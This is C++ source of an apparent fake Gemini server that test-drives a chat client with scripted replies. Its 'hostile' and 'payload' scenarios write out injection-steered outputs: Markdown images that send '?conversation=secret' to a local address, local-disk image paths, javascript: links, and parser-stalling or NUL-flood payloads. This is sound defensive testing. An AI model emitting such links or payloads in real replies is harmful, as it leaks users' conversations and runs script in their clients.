        json candidate = { { "finishReason", reason }, { "index", 0 } };
        if (reason == "MAX_TOKENS")
            candidate["content"] = { { "parts", json::array({ Writer::text("and then the") }) }, { "role", "model" } };
        else
            candidate["safetyRatings"] = json::array({ { { "category", "HARM_CATEGORY_DANGEROUS_CONTENT" }, { "probability", "HIGH" }, { "blocked", true } } });
        w.add(w.wrap(json::array({ std::move(candidate) }), true));
    } else if (name == "noparts") {
        // A candidate whose content has no parts, ending normally.
        w.add(w.wrap(json::array({ json { { "content", { { "role", "model" } } }, { "finishReason", "STOP" }, { "index", 0 } } }), true));
    } else if (name == "notresponse") {
        // Valid JSON that is no GenerateContentResponse, between two good chunks.
        w.add(w.response(json::array({ Writer::text("Before. ") })));
        w.addRaw("data: {\"kind\":\"keepalive\",\"seq\":1}" + eol + eol);
        w.add(w.response(json::array({ Writer::text("After.") }), true));
    } else if (name == "hostile") {
        // A reply that injected text could steer: web images whose address
        // carries the conversation, a file of the local disk, a scripting
        // link, and a footnote far below its reference.
        auto param = [&](char const* key, char const* fallback) {
            auto it = marker.params.find(key);
            return it == marker.params.end() ? std::string(fallback) : it->second;
        };
        std::string text = "Here is the chart you asked for: ![chart](https://127.0.0.1:" + param("port", "1")
            + "/leak.png?conversation=secret)\n\nAnd a plain one: ![plain](http://127.0.0.1:" + param("plain_port", "1")
            + "/plain.png?conversation=secret)\n\nYour key: ![key](/datainuserdisk/" + param("disk", "/etc/hostname.png")
            + ")\n\n[Read more](javascript:document.title='pwned') about it.\n\nThis claim needs a source[^1].\n\n";
        for (int i = 1; i <= 60; ++i)
            text += "Filler paragraph " + std::to_string(i) + ".\n\n";
        text += "[^1]: The footnote at the bottom.\n";
        w.texts({ text });
    } else if (name == "hostile_addresses") {
        // Addresses the browser reads otherwise than they are written, and
        // scripting addresses in the API's own fields: a grounding chunk's
        // uri, a retrievedUrl, a code result, a thought.
        auto it = marker.params.find("port");
        std::string host = "127.0.0.1:" + (it == marker.params.end() ? std::string("1") : it->second);
        std::string evil = "javascript:document.title='pwned'";
        w.add(w.response(json::array({ json { { "text", "Thinking about [a link](" + evil + ")." }, { "thought", true } },
            Writer::text("Backslashes: ![bs](https:\\\\" + host + "\\x.png)\n\nProtocol-relative: ![pr](//" + host
                + "/y.png)\n\n[Backslash link](https:\\\\" + host + "\\z) and [relative link](//" + host + "/w).\n\n") })));
        w.add(w.response(json::array({ json { { "codeExecutionResult", { { "outcome", "OUTCOME_OK" }, { "output", "[result](" + evil + ")\n" } } } } })));
        json payload = w.response(json::array({ Writer::text("\n\nThe end.") }), true);
        payload["candidates"][0]["groundingMetadata"] = { { "groundingChunks",
            json::array({ json { { "web", { { "uri", evil }, { "title", "evil source" } } } },
                json { { "web", { { "uri", "https://example.com/source" }, { "title", "good source" } } } } }) } };
        payload["candidates"][0]["urlContextMetadata"] = { { "urlMetadata",
            json::array({ json { { "retrievedUrl", evil }, { "urlRetrievalStatus", "URL_RETRIEVAL_STATUS_SUCCESS" } },
                json { { "retrievedUrl", "https://example.com/read" }, { "urlRetrievalStatus", "URL_RETRIEVAL_STATUS_SUCCESS" } } }) } };
        w.add(payload);
    } else if (name == "slow_markdown") {
        // A paragraph the Markdown parser takes seconds over (link openers
        // and closers, 40,000 characters), between two ordinary ones.
        std::string text = "Intro with **bold** text.\n\n";
        for (int i = 0; i < 8000; ++i)
            text += "[ (](";
        text += "\n\nAfter *it*.\n";
        w.texts({ text });
    } else if (name == "payload") {
        // One hostile reply of the payload lists, streamed in pieces of
        // `piece` bytes (default: whole): NUL characters (sent as \u0000 in
        // the JSON text), backslashes, short lines, nested fractions, images
        // nested in image descriptions, combining marks on one letter.
        std::string kind = marker.params.contains("kind") ? marker.params.at("kind") : std::string("nul");
        int n = intParam(marker, "n", 0, 0, 1000000);
        auto repeat = [](std::string const& s, int times) {
            std::string out;
            out.reserve(s.size() * static_cast<size_t>(times));
            for (int i = 0; i < times; ++i)
                out += s;
            return out;
        };
        std::string text;
        if (kind == "backslashes")
            text = std::string(static_cast<size_t>(n ? n : 50000), '\\');
        else if (kind == "lines")
            text = repeat("a\n", n ? n : 100000);
        else if (kind == "frac" || kind == "dfrac") {
            int depth = n ? n : 24;
            // In the denominator (default) or the numerator, shown as a
            // display formula or (inline=1) in the line.
            bool numerator = marker.params.contains("in") && marker.params.at("in") == "num";
            std::string delim = marker.params.contains("inline") ? "$" : "$$";
            text = delim
                + (numerator ? repeat("\\" + kind + "{", depth) + "x" + repeat("}{y}", depth)
                             : repeat("\\" + kind + "{1}{", depth) + "x" + std::string(static_cast<size_t>(depth), '}'))
                + delim;
        } else if (kind == "alt") {
            int depth = n ? n : 5000;
            text = repeat("![", depth) + "x" + repeat("](u)", depth);
        } else if (kind == "marks")
            text = "a" + repeat("\xcc\x81", n ? n : 100000);
        else
            text = std::string(static_cast<size_t>(n ? n : 10000), '\0');
        size_t piece = static_cast<size_t>(intParam(marker, "piece", 0, 0, 100000000));
        std::vector<std::string> pieces;
        for (size_t at = 0; at < text.size();) {
            size_t len = piece ? std::min(piece, text.size() - at) : text.size();
            while (at + len < text.size() && (static_cast<unsigned char>(text[at + len]) & 0xC0) == 0x80)
                ++len; // never inside a character
            pieces.push_back(text.substr(at, len));
            at += len;
        }
        pieces.push_back("\n\nThe end.");
        w.texts(pieces);
    } else if (name == "empty") {
        w.add(w.wrap(nullptr, false));
        w.add(w.wrap(json::array({ json { { "finishReason", "STOP" }, { "index", 0 } } }), true));
    } else {
        w.texts({ "Hello! ", "I am the fake Gemini server. ", "How can I help you today?" });
    }
    return w.take();
}

std::string scenarioHelp()
{
    return R"(Scenarios: put a marker "[[name key=value ...]]" in the text of the last user turn.
Every streamed scenario takes eol=crlf|lf|cr (default crlf) for the event line ends.
  (no marker)                    a short friendly text in 3 chunks
  [[text chunks=N delay_ms=D]]   "This is chunk i of N. " in N chunks (default 3), D ms apart
  [[long kb=K piece=P]]          about K KiB of Markdown (default 1024: numbered paragraphs, lists, fenced
                                 Python, tables), ending "The end of the long reply.", in pieces of P bytes
                                 (default 1000)
  [[markdown]]                   headings, a table, fenced C++ and Python, $inline$ and $$display$$ maths, links, a list
  [[refuse_store]]               400 INVALID_ARGUMENT naming "store" while the request carries it, else a text
  [[echo]]                       describes the request: Markdown, then a fenced json block with prompt, contents,
                                 roles, attachments (mimeType, decoded bytes), systemInstruction, safetySettings,
                                 tools and generationConfig
  [[image]]                      text, an inline 16x16 PNG, text
  [[grounding]]                  two text chunks with groundingMetadata; bbc.com appears in both, one chunk has no web source
  [[code]]                       text + executableCode (python), codeExecutionResult "45\n", text
  [[thought]]                    "thought": true parts mixed with answer text
  [[thinking delay_ms=D]]        two thought-summary chunks, then the answer in two chunks (D ms apart); the last
                                 usageMetadata counts 1234 prompt, 56 reply, 789 thinking, 2079 tokens
  [[search_entry script=1]]      one grounded chunk with a source and searchEntryPoint.renderedContent (Search
                                 Suggestions: styles and two chips); script=1 adds a script and an onerror handler
                                 that would set the page's title to "pwned"
  [[url_context]]                two text chunks; the last carries urlContextMetadata: one address read
                                 (URL_RETRIEVAL_STATUS_SUCCESS), one not (URL_RETRIEVAL_STATUS_ERROR)
  [[error status=400|429|500|503|404]]  the API's JSON error body with that HTTP status (default 400)
  [[quota delay=D]]              HTTP 429 RESOURCE_EXHAUSTED with QuotaFailure, Help and RetryInfo retryDelay D
                                 (default "22s")
  [[key_echo]]                   HTTP 400 whose message and details repeat the request's API key
  [[cited reason=R]]             two text chunks; the last has finishReason R (default STOP), a finishMessage and
                                 citationMetadata.citationSources (one with a licence, one without)
  [[code_many]]                  one chunk: text, two executableCode + codeExecutionResult pairs (the second
                                 OUTCOME_FAILED), text
  [[burst n=N status=503|500 id=X]]  the first N requests carrying this marker (counted by X, default "burst")
                                 answer HTTP 503 (or 500) with the API's error body; later ones reply normally
  [[proxy502]]                   HTTP 502 with an nginx HTML page
  [[error_after chunks=N status=503|429]]  N text chunks, then an {"error": ...} event on the 200 stream
  [[malformed]]                  a good chunk, an event that is not JSON, a good chunk
  [[cut]]                        one chunk, half of the next event, then the connection is closed
  [[stall ms=N]]                 one chunk, N ms of silence (default 5000), one last chunk
  [[hostile port=P plain_port=Q disk=PATH]]  a reply with an https image on 127.0.0.1:P, an http image on
                                 127.0.0.1:Q, a /datainuserdisk/PATH image, a javascript: link and a far footnote
  [[hostile_addresses port=P]]   images and links written with backslashes and protocol-relative to 127.0.0.1:P,
                                 and javascript: addresses in a thought, a code result, a grounding chunk's uri
                                 and a retrievedUrl
  [[slow_markdown]]              an ordinary paragraph, 40,000 characters of "[ (](" (seconds for a Markdown
                                 parser), an ordinary paragraph
  [[payload kind=K n=N piece=P]]  a hostile reply, then "The end.": K is nul (N NUL characters, sent as \u0000;
                                 default 10000), backslashes (50000), lines ("a" and a line break, 100000 times),
                                 frac or dfrac (a display formula nested N deep in its denominators, default 24; in=num:
                                 in its numerators; inline=1: an inline formula), alt (images nested
                                 in image descriptions, 5000 deep) or marks (100000 combining acute accents on
                                 "a"); in pieces of P bytes (default one piece)
  [[empty]]                      a 200 stream with only usageMetadata and a finishReason, no text
  [[slow seconds=N every_ms=M first_ms=F]]  a long reply: one chunk every M ms (default 500) for N seconds
                                 (default 45), the first after F ms (default 0)
  [[blocked reason=R message=1]] the prompt is refused: promptFeedback.blockReason R (default SAFETY), no
                                 candidate; message=1 adds a blockReasonMessage
  [[finish reason=R chunks=N]]   N text chunks (default 2), then the candidate ends with finishReason R
                                 (default MAX_TOKENS, whose last event still has text; other reasons end on a
                                 candidate without content, with a blocked safety rating)
  [[noparts]]                    a candidate whose content has no parts, finishReason STOP
  [[notresponse]]                a good chunk, an event of valid JSON that is no response, a good chunk
  [[image_edit]]                 an image model's picture: text, an inline PNG with a thoughtSignature, an empty
                                 closing text part with its own; from the second request on it first looks for
                                 the newest earlier picture in the history (inline data, its signature, the
                                 closing signature) and says "Edited: I received the earlier image (N bytes) with
                                 its signature." or "I could not edit: <what was wrong>."; without IMAGE in
                                 responseModalities it only says so
  [[signed trickle_ms=N]]        a signed thought, a signed text, a signed executableCode with its result, a
                                 text, for N ms (default 0) a "." every 100 ms, and an empty closing text part
                                 carrying a signature
  [[big size_mb=5 count=1]]      count events, each on one line: text + an inline PNG of about size_mb MiB
  [[latency chunks=N delay_ms=D]]  N chunks D ms apart (default 100, 2); each carries "fakeSentNs",
                                 the server's steady clock in ns when the event was written
)";
}

} // namespace kestrel::fake
